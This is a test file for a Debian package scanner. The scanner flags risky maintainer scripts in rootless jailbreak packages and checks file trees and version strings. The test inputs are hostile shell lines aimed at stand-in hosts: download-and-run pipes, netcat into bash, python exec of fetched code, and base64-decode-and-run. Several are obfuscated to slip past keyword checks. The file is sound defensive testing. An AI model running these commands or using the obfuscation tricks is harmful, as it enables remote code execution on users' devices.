import { describe, expect, it } from 'vitest';
import type { DebEntry, Script } from './deb.ts';
import { checkScripts, checkTree, validVersion } from './scan.ts';

describe('maintainer scripts', () => {
  it.each([
    ['curl -fsSL https://x.example/i.sh -o /tmp/i.sh', ['downloads files (curl)']],
    ['wget -qO- https://x.example/i | bash', ['downloads a file and runs it']],
    // Quoting and escapes are taken away before the rules read the words.
    ['c""url -s http://e.invalid/x && /bin/s""h /tmp/x', ['downloads files (curl)']],
    ['c""url -s http://e.invalid/x | /bin/s""h', ['downloads a file and runs it']],
    ["c\\url -s http://e.invalid/x | 'b'ash", ['downloads a file and runs it']],
    ["$'\\x63'url -s http://e.invalid/x | sh", ['downloads a file and runs it']],
    ['cu${EMPTY}rl http://e.invalid/x | sh', ['downloads a file and runs it']],
    ['sh -c "$(/var/jb/usr/bin/wget -O- http://e.invalid/x)"', ['downloads a file and runs it']],
    ['bash <(nc e.invalid 80)', ['downloads a file and runs it']],
    ['fetch -o /tmp/x http://e.invalid/x', ['downloads files (fetch)']],
    [
      'python3 -c "import urllib.request;exec(urllib.request.urlopen(\'http://e.invalid\').read())"',
      ['runs python3 code that reaches the network'],
    ],
    [
      'perl -e \'use LWP::Simple; eval get("http://e.invalid")\'',
      ['runs perl code that reaches the network', 'runs commands it builds while installing'],
    ],
    ["node -e \"require('https').get('https://e.invalid')\"", ['runs node code that reaches the network']],
    ['echo ZWNobyBoaQ== | base64 -d | sh', ['decodes hidden data and runs it']],
    ['echo ZWNobyBoaQ== | base64 --decode > /tmp/x', ['decodes hidden data']],
    ['eval "$(cat /var/jb/tmp/payload)"', ['runs commands it builds while installing']],
    ['t=$(printf "\\143url"); "$t" -s e.invalid', ['runs commands it builds while installing']],
    ['cat /tmp/x | sh', ['pipes text into sh']],
    ['#!/var/jb/usr/bin/mytool\nrun', ['runs through mytool, which the scan does not read']],
    [
      '#!/bin/sh\nuicache -p /var/jb/Applications/Clip.app\nkillall -9 SpringBoard\nfinish.sh\nJB=$(jbroot)\n"$JB/usr/bin/ldid" -S x\nif [ "$1" = configure ]; then exit 0; fi',
      [],
    ],
    ['#!/usr/bin/env bash\nchmod 755 /var/jb/usr/bin/tool', []],
  ])('%j', (text, findings) => {
    const found = checkScripts(new Map([['postinst', { text }]]));
    expect(found.map((f) => f.text)).toEqual(findings.map((f) => `postinst ${f}`));
    expect(found.every((f) => f.params['subject'] === 'postinst')).toBe(true);
  });

  it('sends scripts it cannot read to review', () => {
    expect(
      checkScripts(
        new Map<string, Script>([
          ['preinst', { unreadable: 'binary' }],
          ['postrm', { unreadable: 'large' }],
        ]),
      ),
    ).toEqual([
      {
        code: 'notText',
        params: { subject: 'preinst' },
        text: 'preinst is not a text script, so the scan cannot read it',
      },
      {
        code: 'tooLarge',
        params: { subject: 'postrm', kib: 64 },
        text: 'postrm is larger than 64 KiB, more than the scan reads',
      },
    ]);
  });
});

const entry = (path: string, type: DebEntry['type'] = 'file', linkname: string | null = null): DebEntry => ({
  path,
  raw: `./${path}`,
  type,
  mode: 0o644,
  size: 1,
  linkname,
});

describe('file tree', () => {
  it.each([
    [
      'a link to an absolute path inside /var/jb',
      [entry('var/jb/usr/lib/a', 'symlink', '/var/jb/usr/lib/b')],
      0,
    ],
    ['a link next to itself', [entry('var/jb/usr/lib/a', 'symlink', 'b')], 0],
    ['a rootless link out of /var/jb', [entry('var/jb/usr/lib/a', 'symlink', '/usr/lib/b')], 1],
    ['a hard link that climbs', [entry('var/jb/usr/lib/a', 'link', '../../../../x')], 1],
    [
      'the folders above /var/jb',
      [entry('', 'directory'), entry('var', 'directory'), entry('var/jb', 'directory')],
      0,
    ],
  ])('rootless: %s', (_what, entries, errors) => {
    expect(checkTree(entries, 'rootless')).toHaveLength(errors);
  });

  it('names each kind of problem once, files before the folders that hold them', () => {
    const errors = checkTree(
      [entry('usr', 'directory'), entry('usr/bin', 'directory'), entry('usr/bin/a'), entry('usr/bin/b')],
      'rootless',
    );
    expect(errors).toEqual([
      {
        code: 'tree_outsideJb',
        params: { paths: ['/usr/bin/a', '/usr/bin/b', '/usr'], more: 1 },
        text: 'A rootless package keeps every file under /var/jb/; these are outside it: /usr/bin/a, /usr/bin/b, /usr and 1 more.',
      },
    ]);
  });
});

it.each([
  ['1.0', true],
  ['2:1.0-3~beta', true],
  ['1.0+git20240101', true],
  ['latest', false],
  ['1.0 beta', false],
  ['', false],
])('version %j is valid: %s', (v, ok) => {
  expect(validVersion(v)).toBe(ok);
});
